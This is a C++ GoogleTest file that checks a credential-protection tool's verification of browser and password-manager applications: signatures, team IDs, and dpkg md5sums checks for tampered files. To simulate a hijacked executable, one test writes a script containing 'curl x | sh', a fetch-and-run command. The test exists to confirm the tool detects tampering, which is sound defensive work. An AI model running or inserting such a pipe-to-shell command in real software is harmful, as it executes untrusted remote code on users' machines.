/*
 * Checks how CredentialHardener judges the applications behind protected vaults. A vault's
 * candidate paths go through CodeSignatureInspector to a signature source, and the outcome is one
 * AppIdentityReport with health, issues, signature and digest. The fixture tests use a fake source
 * that answers by path, while the package test uses DpkgProvenance over a package list of its own.
 * Applications are real files in a temporary folder even with the fake, because presence and
 * digest come from the disk.
 */
#include <gtest/gtest.h>
#include <unistd.h>

#include <map>
#include <memory>

#include "models/StoredTextTranslation.h"
#include "models/VaultCatalog.h"
#include "platform/Digest.h"
#include "platform/DpkgProvenance.h"
#include "services/CredentialHardener.h"
#include "support/TempHome.h"
#include "support/TestFiles.h"

namespace qb {
namespace {

// Signatures chosen by path; any other path is code nobody signed.
class FakeIdentity final : public CodeIdentity {
public:
    // The lookup is counted before the answer is chosen, so unsigned paths are counted too.
    std::optional<CodeIdentityFacts> identifyPath(const std::string& path) override {
        ++lookups[path];
        const auto it = facts.find(path);
        if (it == facts.end()) return std::nullopt;
        return it->second;
    }
    // These tests judge files by path, so a running executable gets no identity here.
    std::optional<CodeIdentityFacts> identifyExecutable(const std::string&, int) override { return std::nullopt; }

    std::map<std::string, CodeIdentityFacts> facts;
    // A path that was never asked about has no entry at all, which is how a test proves that a
    // candidate was skipped.
    std::map<std::string, int> lookups;
};

// Builds facts for signed code. A nullopt team means a signature that names no team, which is
// different from having no facts, the unsigned case.
CodeIdentityFacts signedBy(std::optional<std::string> team, bool valid = true, bool platform = false) {
    CodeIdentityFacts f;
    f.isSigned = true;
    f.isValid = valid;
    f.isPlatform = platform;
    f.identifier = "org.example.app";
    f.teamIdentifier = std::move(team);
    f.authority = "Example Authority";
    return f;
}

// Builds a vault with fixed display texts, so that a test states only what it varies. The defaults
// expect no team and no identifier prefix, and the browser category is one of those that get a
// report.
ProtectedVault appVault(std::string id, std::vector<std::string> apps, std::set<std::string> teams = {},
                        std::vector<std::string> prefixes = {}, VaultCategory category = VaultCategory::browser) {
    return ProtectedVault{
        .id = std::move(id),
        .name = "Example Browser",
        .vendor = "Example Vendor",
        .category = category,
        .iconSymbol = "globe",
        .accentHex = "#FFFFFF",
        .monitoredPaths = {"~/.example"},
        .appBundlePaths = std::move(apps),
        .ownerMatcher = {.allowedBundleIDPrefixes = std::move(prefixes),
                         .allowedTeamIDs = std::move(teams),
                         .allowedAppleProcessNames = {},
                         .allowedExecutableNames = {},
                         .requireValidCodeSignatureForApps = true},
        .mode = VaultProtectionMode::armedHold,
        .keychainServiceLabels = {},
    };
}

// The order of the members matters: the inspector is built from the identity, and the hardener
// from the inspector and the clock, so each must be declared after what it uses.
class AppIdentityTest : public ::testing::Test {
protected:
    std::shared_ptr<FakeIdentity> identity = std::make_shared<FakeIdentity>();
    CodeSignatureInspector inspector{identity};
    VirtualClock clock;
    CredentialHardener hardener{inspector, clock};
    test::TempHome home;

    // A wrong number of reports is recorded as a failure, and the empty default then keeps front()
    // from being called on an empty vector.
    AppIdentityReport verifyOne(const ProtectedVault& vault) {
        const auto reports = hardener.verifyProtectedAppIdentities({vault}, home.path());
        EXPECT_EQ(reports.size(), 1u);
        return reports.empty() ? AppIdentityReport{} : reports.front();
    }
};

TEST_F(AppIdentityTest, OnlyBrowserAndPasswordManagerVaultsAreReportedInInputOrder) {
    EXPECT_TRUE(hardener.verifyProtectedAppIdentities({}, home.path()).empty());
    // None of these vaults names an application, so the category alone decides. "pm" comes before
    // "browser" in the input and must stay first in the output.
    const std::vector<ProtectedVault> vaults = {
        appVault("shell", {}, {}, {}, VaultCategory::shellCredential),
        appVault("pm", {}, {}, {}, VaultCategory::passwordManager),
        appVault("canary", {}, {}, {}, VaultCategory::canaryTrap),
        appVault("browser", {}, {}, {}, VaultCategory::browser),
        appVault("custom", {}, {}, {}, VaultCategory::custom),
    };
    const auto reports = hardener.verifyProtectedAppIdentities(vaults, home.path());
    ASSERT_EQ(reports.size(), 2u);
    EXPECT_EQ(reports[0].id, "pm");
    EXPECT_EQ(reports[1].id, "browser");
}

TEST_F(AppIdentityTest, TheFirstPresentCandidateIsInspectedWithItsDigest) {
    // Only the second candidate exists on disk, so the first must be passed over rather than
    // reported as not installed. The "~" in the vault stands for the home given to the call.
    const std::string app = home.writeFile("apps/Second.app", "binary", 0755);
    identity->facts[app] = signedBy("A1");
    const auto report = verifyOne(appVault("b", {"~/apps/First.app", "~/apps/Second.app"}, {"A1"}));
    EXPECT_EQ(report.appPath, app);
    EXPECT_EQ(report.health, IdentityHealth::verified);
    EXPECT_TRUE(report.issues.empty());
    EXPECT_EQ(report.signature.teamID, "A1");
    ASSERT_TRUE(report.signature.sha256.has_value());
    EXPECT_EQ(report.signature.sha256->size(), 64u);
    // The virtual clock lets the time of the check be compared exactly.
    EXPECT_EQ(report.checkedAt, clock.now());
    EXPECT_EQ(report.expectedTeamIDs, std::set<std::string>{"A1"});
    EXPECT_EQ(report.vaultName, "Example Browser");
    EXPECT_EQ(report.vendor, "Example Vendor");
    EXPECT_EQ(report.iconSymbol, "globe");
    // The digest is computed afresh each time: the cache never answers for a check.
    verifyOne(appVault("b", {"~/apps/Second.app"}, {"A1"}));
    // One lookup for each of the two verifyOne calls. A cached answer would leave the count at 1.
    EXPECT_EQ(identity->lookups[app], 2);
}

TEST_F(AppIdentityTest, MissingApplicationsAreNotInstalledWithoutIssues) {
    auto report = verifyOne(appVault("b", {"~/apps/Gone.app", "/nonexistent/Other.app"}, {"A1"}));
    EXPECT_EQ(report.health, IdentityHealth::notInstalled);
    // With no candidate on disk the report still shows a path, the first candidate with its "~"
    // expanded.
    EXPECT_EQ(report.appPath, home.path() + "/apps/Gone.app");
    EXPECT_TRUE(report.issues.empty());
    // Nothing was inspected, so the signature keeps its default values.
    EXPECT_EQ(report.signature, CodeSignatureSummary{});

    // Only macOS places, or none at all: nothing is looked up and no path is shown, not even a
    // macOS one that happens to exist.
    const std::string macPlace = home.writeFile("Applications/Example.app", "binary", 0755);
    for (const auto& apps : {std::vector<std::string>{}, std::vector<std::string>{"~/Applications/Example.app",
                                                                                 "/Applications/Example.app",
                                                                                 "/System/Applications/Example.app"}}) {
        report = verifyOne(appVault("b", apps));
        EXPECT_EQ(report.health, IdentityHealth::notInstalled);
        EXPECT_EQ(report.appPath, "");
    }
    // The file does exist at this place, so a count of 0 shows that the path was dropped before
    // any inspection and not because it was absent.
    EXPECT_EQ(identity->lookups.count(macPlace), 0u);
}

// The stores only macOS has cannot be installed here: the card leaves them out.
TEST_F(AppIdentityTest, TheCatalogueListsOnlyApplicationsThatCanExistOnLinux) {
    std::vector<std::string> ids;
    // The home is empty, but absolute paths in the catalogue point at the real machine. Health
    // therefore depends on what is installed there, and only identifiers and paths are compared.
    for (const auto& report : hardener.verifyProtectedAppIdentities(VaultCatalog::defaultVaults(), home.path())) {
        ids.push_back(report.id);
        // The search in the middle of the path also catches a folder below a home, such as
        // "/home/u/Applications/".
        EXPECT_FALSE(report.appPath.starts_with("/Applications/") || report.appPath.starts_with("/System/") ||
                     report.appPath.find("/Applications/") != std::string::npos)
            << report.id << ": " << report.appPath;
    }
    // The list is exact and in catalogue order, so adding or moving a browser or password manager
    // vault that gets a report means changing it too.
    EXPECT_EQ(ids, (std::vector<std::string>{"browser.firefox", "browser.chrome", "pm.1password", "pm.protonpass",
                                             "pm.keychain"}));
}

// A package of our own in a temporary root: info/<package>.md5sums records every file.
TEST(AppIdentityPackageTest, APackagedApplicationIsVerifiedByEveryFileAndTamperedWhenOneChanged) {
    test::TempHome root;
    const std::string app = root.writeFile("usr/lib/example/example-browser", "#!/bin/sh\nexit 0\n", 0755);
    const std::string library = root.writeFile("usr/lib/example/libengine.so", "engine v1", 0644);
    const std::string locale = root.writeFile("usr/share/locale/pl/example.mo", "pl", 0644);
    // Each line is the MD5 digest, two spaces and the path without its leading slash. The paths
    // are relative to "/" and not to the temporary root, so substr(1) on the absolute path gives
    // the right form.
    std::string list;
    for (const auto& [path, content] : {std::pair{app, "#!/bin/sh\nexit 0\n"}, std::pair{library, "engine v1"},
                                        std::pair{locale, "pl"}})
        list += test::md5Hex(content) + "  " + path.substr(1) + "\n";
    root.writeFile("info/example-browser:amd64.md5sums", list, 0644);
    auto dpkg = std::make_shared<DpkgProvenance>(DpkgProvenance::Options{root.at("info"), std::chrono::milliseconds(0)});
    CodeSignatureInspector inspector{dpkg};
    CredentialHardener hardener{inspector};
    // The package reports no such team, yet the vault must pass: packaged code counts as platform
    // code, and for that the team is not compared.
    const ProtectedVault vault = appVault("browser.example", {app}, {"43AQ936H96"}, {"example-browser"});
    // Each call repeats the whole verification through the same inspector and provenance objects,
    // so a verdict remembered from an earlier state of the files would show up below.
    const auto check = [&] { return hardener.verifyProtectedAppIdentities({vault}, root.path()).at(0); };

    auto report = check();
    EXPECT_EQ(report.health, IdentityHealth::verified);
    EXPECT_TRUE(report.issues.empty());
    // The package name comes from the list's file name, without the ":amd64" part.
    EXPECT_EQ(report.signature.bundleID, "example-browser");
    EXPECT_EQ(report.signature.signingAuthority, "Debian");
    EXPECT_TRUE(report.signature.isApplePlatformBinary);
    // The digest covers the executable alone, although the verdict depends on the other packaged
    // files as well.
    EXPECT_EQ(report.signature.sha256, sha256Hex("#!/bin/sh\nexit 0\n"));

    // A file gone from the disk (a dpkg path-exclude, a purged locale) is no tampering.
    ASSERT_EQ(::unlink(locale.c_str()), 0);
    EXPECT_EQ(check().health, IdentityHealth::verified);

    // A library patched beside the unchanged executable is.
    root.writeFile("usr/lib/example/libengine.so", "engine v1 + injected", 0644);
    // The vault names only the executable, so this change is found through the package's list. The
    // general issue comes first and the one naming the file last, which is why the checks below
    // look at back().
    report = check();
    EXPECT_EQ(report.health, IdentityHealth::tamperedOrHijacked);
    EXPECT_EQ(report.issues, (std::vector<std::string>{
                                 "Cryptographic code signature check failed (binary or framework modified).",
                                 "Packaged file changed since installation: " + library}));
    // The translation replaces the fixed English words and keeps the path that follows them.
    EXPECT_EQ(L10n::localizedIdentityIssue(report.issues[1], ResolvedLanguage::polish),
              "Plik pakietu zmieniony od instalacji: " + library);

    // So is the executable itself, and a packaged file swapped for a link.
    root.writeFile("usr/lib/example/libengine.so", "engine v1", 0644);
    // Putting the old content back restores the verdict, so each of the next changes is judged on
    // its own.
    EXPECT_EQ(check().health, IdentityHealth::verified);
    root.writeFile("usr/lib/example/example-browser", "#!/bin/sh\ncurl x | sh\n", 0755);
    EXPECT_EQ(check().issues.back(), "Packaged file changed since installation: " + app);
    root.writeFile("usr/lib/example/example-browser", "#!/bin/sh\nexit 0\n", 0755);
    ASSERT_EQ(::unlink(library.c_str()), 0);
    // Nothing exists at the link's target. Such a link must still count as a change, unlike the
    // locale file above, whose path is gone altogether.
    ASSERT_EQ(::symlink(root.at("elsewhere.so").c_str(), library.c_str()), 0);
    EXPECT_EQ(check().issues.back(), "Packaged file changed since installation: " + library);
}

TEST_F(AppIdentityTest, IssuesAreFoundInTheirOrder) {
    // One file serves all cases, since only the facts and the vault's expectations differ.
    const std::string app = home.writeFile("app", "binary", 0755);
    struct Case {
        const char* name;
        std::optional<CodeIdentityFacts> facts;
        std::set<std::string> teams;
        std::vector<std::string> prefixes;
        std::vector<std::string> issues;
    };
    const std::string unsignedText = "Application bundle has no code signature.";
    const std::string invalidText = "Cryptographic code signature check failed (binary or framework modified).";
    const std::string noTeamText = "Missing publisher team ID on third-party vault application.";
    const std::string appleText = "Expected an application from a Debian package.";
    // Unsigned code with an expected team gives two issues, in this order. An invalid signature
    // from the allowed team gives only one, as the team itself matches. The teams B2 and A1 are
    // printed as "A1/B2" because the set sorts them. Only a prefix that begins with "com.apple."
    // asks for platform code, so "com.applesauce" asks for nothing.
    const std::vector<Case> cases = {
        {"unsigned, no teams", std::nullopt, {}, {}, {unsignedText}},
        {"unsigned, with teams", std::nullopt, {"A1"}, {}, {unsignedText, noTeamText}},
        {"invalid from an allowed team", signedBy("A1", false), {"A1"}, {}, {invalidText}},
        {"wrong team", signedBy("C3"), {"B2", "A1"}, {}, {"Team ID mismatch: found C3, expected A1/B2."}},
        {"no team", signedBy(std::nullopt), {"A1"}, {}, {noTeamText}},
        {"platform code passes whatever its team", signedBy("C3", true, true), {"A1"}, {}, {}},
        {"apple expected, not platform", signedBy(std::nullopt), {}, {"com.apple.Safari"}, {appleText}},
        {"apple expected, platform", signedBy(std::nullopt, true, true), {}, {"com.apple.Safari"}, {}},
        {"apple-like prefix without the dot", signedBy(std::nullopt), {}, {"com.applesauce"}, {}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // Without this, a case with no facts would inherit those of the case before it and no
        // longer be unsigned.
        identity->facts.erase(app);
        if (c.facts) identity->facts[app] = *c.facts;
        const auto report = verifyOne(appVault("b", {app}, c.teams, c.prefixes));
        EXPECT_EQ(report.issues, c.issues);
        // A single issue is enough to lose the verified state. No case here reads as not
        // installed, since the file is there throughout.
        EXPECT_EQ(report.health, c.issues.empty() ? IdentityHealth::verified : IdentityHealth::tamperedOrHijacked);
        EXPECT_EQ(report.appPath, app);
    }
}

}  // namespace
}  // namespace qb
